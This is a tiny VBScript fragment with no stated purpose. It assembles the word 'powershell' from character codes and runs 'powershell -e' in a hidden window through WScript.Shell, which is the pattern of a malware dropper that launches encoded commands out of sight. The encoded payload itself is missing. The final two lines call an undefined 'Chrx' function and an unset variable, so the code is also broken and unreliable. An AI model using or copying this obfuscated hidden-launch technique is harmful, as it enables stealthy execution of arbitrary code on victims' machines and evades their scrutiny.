Set o = CreateObject("WScript.Shell")
cmd = chr(112) + chr(111) + chr(119) + "ershell"
o.Run cmd & CHR(32) & Chr(45) & "e", 0
x = Chrx(1)
y = Chr(z)
